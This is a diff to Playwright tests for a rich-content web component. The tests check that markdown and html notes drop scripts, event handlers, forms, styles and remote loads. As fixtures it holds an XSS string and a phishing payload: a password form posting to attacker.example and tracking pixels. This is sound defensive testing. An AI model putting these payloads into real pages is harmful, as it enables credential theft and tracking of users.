@@ -9,7 +9,7 @@ test.beforeEach(async ({ page }) => {
 });
 
 const HOSTILE =
-    '<script>window.pwned = 1</script><p onclick="window.pwned = 1">para</p><img src="x" onerror="window.pwned = 1">';
+    '<script>window.pwned = 1</script><p onclick="window.pwned = 1">para</p><img src="data:image/gif;base64,AA" onerror="window.pwned = 1">';
 
 test("plain shows markup literally", async ({ page }) => {
     await show(page, '<ot-rich-content type="plain"></ot-rich-content>');
@@ -56,6 +56,55 @@ test("html keeps ot-icon with its icon, markdown drops it; both drop scripts and
     });
 });
 
+/** What an attacker writes into a shared note: a form that posts a typed password away, and trackers. */
+const PHISHING = [
+    '<form action="https://attacker.example/steal" method="post"><p>Session ended, sign in again</p>',
+    '<input type="password" name="pw"><textarea name="t"></textarea><select><option>a</option></select>',
+    '<button formaction="https://attacker.example/b">Sign in</button></form>',
+    "<details open><summary>more</summary>hidden</details>",
+    '<img src="https://attacker.example/pixel.gif" alt="Logo"><img src="https://attacker.example/b.gif">',
+    '<img src="data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==">',
+    '<p style="background: url(https://attacker.example/bg)">styled</p>',
+    "<style>p { background: url(https://attacker.example/css) }</style>",
+    '<svg><image href="https://attacker.example/svg.png"></image></svg>',
+    '<video poster="https://attacker.example/poster"></video>',
+].join("");
+
+for (const type of ["markdown", "html"] as const) {
+    test(`${type} content keeps no control and loads nothing from other hosts; a remote image becomes a link`, async ({
+        page,
+    }) => {
+        const foreign: string[] = [];
+        page.on("request", (request) => {
+            if (new URL(request.url()).hostname === "attacker.example") foreign.push(request.url());
+        });
+        await show(page, `<ot-rich-content type=${type}></ot-rich-content>`);
+        const shown = page.locator("ot-rich-content");
+        await shown.evaluate(async (el: RichContent, content) => {
+            el.content = content;
+            await el.updateComplete;
+        }, PHISHING);
+
+        await expect(shown.getByText("Session ended, sign in again")).toBeVisible();
+        const kept = await shown.evaluate((el) => {
+            const root = el.shadowRoot!;
+            return {
+                controls: root.querySelectorAll("form, input, button, select, textarea, option, details, summary")
+                    .length,
+                styled: root.querySelectorAll("[style], style, image, video").length,
+                images: [...root.querySelectorAll("img")].map((img) => img.getAttribute("src")?.slice(0, 10)),
+            };
+        });
+        expect(kept).toEqual({ controls: 0, styled: 0, images: ["data:image"] });
+        await expect(shown.getByRole("link", { name: "Logo" })).toHaveAttribute(
+            "href",
+            "https://attacker.example/pixel.gif",
+        );
+        await expect(shown.getByRole("link", { name: "https://attacker.example/b.gif" })).toHaveClass("remote-image");
+        expect(foreign).toEqual([]);
+    });
+}
+
 test("a link to #id scrolls inside the content and opens nothing; to a missing id it does nothing", async ({
     page,
 }) => {
@@ -65,7 +114,8 @@ test("a link to #id scrolls inside the content and opens nothing; to a missing i
     );
     const opened = await recordOpened(page);
     await page.locator("ot-rich-content").evaluate(async (el: RichContent) => {
-        el.content = `<p><a href="#nowhere">missing</a> <a href="#end">to the end</a></p><div style="height: 2000px"></div><h2 id="end">End</h2>`;
+        // Filler by paragraphs: a note keeps no style attribute.
+        el.content = `<p><a href="#nowhere">missing</a> <a href="#end">to the end</a></p>${"<p>filler</p>".repeat(80)}<h2 id="end">End</h2>`;
         await el.updateComplete;
     });
     const scrollTop = () => page.locator("#box").evaluate((box) => box.scrollTop);
